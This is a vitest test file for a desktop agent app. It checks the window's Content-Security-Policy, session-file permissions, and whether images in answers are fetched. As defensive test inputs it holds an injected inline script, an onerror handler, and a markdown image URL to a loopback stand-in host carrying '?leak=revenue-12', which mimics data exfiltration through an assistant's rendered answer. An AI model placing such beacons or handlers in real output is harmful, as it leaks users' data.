// The real window's own defences: the Content-Security-Policy every response of the shell's
// scheme carries (read from the window itself) and what it refuses; files holding the session
// readable by the user alone; images of an answer from elsewhere shown as links, never fetched.
import { readdirSync, statSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { buildAnswersHarness, type AnswersHarness } from '../browser/buildAnswersHarness';
import { eventually, startDesktop, type Desktop } from './harness';
import { startLoopback, type Loopback } from './loopback';

let desktop: Desktop;
let loop: Loopback;
let harness: AnswersHarness;

beforeAll(async () => {
  loop = await startLoopback();
  [desktop, harness] = await Promise.all([startDesktop(), buildAnswersHarness()]);
});

afterAll(async () => {
  await desktop?.stop();
  await loop?.close();
});

const page = <T>(body: string, ...args: unknown[]) => desktop.driver.executeAsync<T>(body, ...args);

function directives(policy: string): Record<string, string[]> {
  return Object.fromEntries(
    policy
      .split(';')
      .map((d) => d.trim().split(/\s+/))
      .map(([name, ...sources]) => [name, sources]),
  );
}

describe('the content security policy of the real window', () => {
  it('comes with the entry page, its scripts and the bridge answers', async () => {
    const policies = await page<Record<string, string | null>>(`
      const entry = await fetch('/index.html');
      const script = document.querySelector('script[src]').src;
      const scriptPolicy = (await fetch(script)).headers.get('content-security-policy');
      return { entry: entry.headers.get('content-security-policy'), script: scriptPolicy };`);
    expect(policies.entry).toBeTruthy();
    expect(policies.script).toBe(policies.entry);
    const policy = directives(policies.entry!);
    expect(policy['script-src']).toEqual(["'self'"]);
    expect(policy['connect-src']).toEqual(["'self'", 'http://127.0.0.1:8787', 'http://127.0.0.1:8788', 'http://127.0.0.1:8789']);
    expect(policy['img-src']).toEqual(["'self'", 'data:', 'blob:']);
    for (const name of ['object-src', 'base-uri', 'frame-ancestors', 'frame-src', 'form-action']) expect(policy[name]).toEqual(["'none'"]);
  });

  it('refuses an injected inline script and handler, and the bridge still answers the page', async () => {
    const outcome = await page<Record<string, unknown>>(`
      const violations = [];
      document.addEventListener('securitypolicyviolation', (e) => violations.push(e.violatedDirective));
      const script = document.createElement('script');
      script.textContent = 'window.__inlineRan = true';
      document.body.appendChild(script);
      const img = document.createElement('img');
      img.setAttribute('onerror', 'window.__handlerRan = true');
      img.src = 'data:,';
      document.body.appendChild(img);
      await new Promise((r) => setTimeout(r, 300));
      const name = await window.__VELMORA_INTERNALS__.invoke('plugin:app|name');
      return { inline: window.__inlineRan ?? false, handler: window.__handlerRan ?? false, seen: violations.length > 0, name };`);
    expect(outcome).toEqual({ inline: false, handler: false, seen: true, name: 'Velmora Agent' });
  });
});

describe('an answer with an image from another host', () => {
  it('shows a link and the other host is never asked', async () => {
    loop.route('/beacon.png', (_req, res) => res.writeHead(200, { 'Content-Type': 'image/png' }).end());
    // The harness runs as the test's own code (WebDriver's), as no page script may run inline.
    await desktop.driver.execute(
      `const style = document.createElement('style'); style.textContent = arguments[0]; document.head.appendChild(style);
       const box = document.createElement('div'); box.id = 'answers-root'; box.style.cssText = 'position:fixed;inset:0;overflow:auto;z-index:99;background:var(--bg);padding:24px';
       document.body.appendChild(box);
       ${harness.script}`,
      harness.style,
    );
    await desktop.driver.execute(
      `window.__answers.answer(arguments[0])`,
      `Revenue grew **12 %** in March.\n\n![chart](${loop.origin}/beacon.png?leak=revenue-12)\n\nThe logo: ![logo](/logo.png)`,
    );
    const drawn = await eventually(
      () =>
        desktop.driver.execute<{ images: string[]; links: string[] }>(
          `return { images: [...document.querySelectorAll('#answers-root img')].map((i) => i.src), links: [...document.querySelectorAll('#answers-root a.image-link')].map((a) => a.href) }`,
        ),
      (d) => d.links.length === 1,
    );
    expect(drawn).toEqual({ images: ['velmora://localhost/logo.png'], links: [`${loop.origin}/beacon.png?leak=revenue-12`] });
    await new Promise((r) => setTimeout(r, 300));
    expect(loop.seen.filter((line) => line.includes('beacon'))).toEqual([]);
    writeFileSync(`${process.env.VELMORA_SHOTS ?? '/tmp'}/desktop-answer-image.png`, await desktop.driver.screenshot());
  });
});

describe('files holding the session', () => {
  it('are readable by the user alone, in folders of the user alone', async () => {
    await desktop.driver.execute(`localStorage.setItem('velmora_secret_probe', 'session-secret-probe')`);
    await desktop.restart();
    expect(await desktop.driver.execute(`return localStorage.getItem('velmora_secret_probe')`)).toBe('session-secret-probe');
    const open: string[] = [];
    const walk = (dir: string) => {
      for (const name of readdirSync(dir)) {
        const path = join(dir, name);
        const st = statSync(path, { throwIfNoEntry: false });
        if (!st) continue;
        if (st.isDirectory()) {
          if ((st.mode & 0o777) !== 0o700) open.push(`${path} ${(st.mode & 0o777).toString(8)}`);
          walk(path);
        } else if (st.mode & 0o077) {
          open.push(`${path} ${(st.mode & 0o777).toString(8)}`);
        }
      }
    };
    const app = 'org.tessarine.agent';
    for (const dir of [join(desktop.dirs.data, app), join(desktop.dirs.cache, app), join(desktop.dirs.state, app)]) walk(dir);
    expect(open).toEqual([]);
  });
});
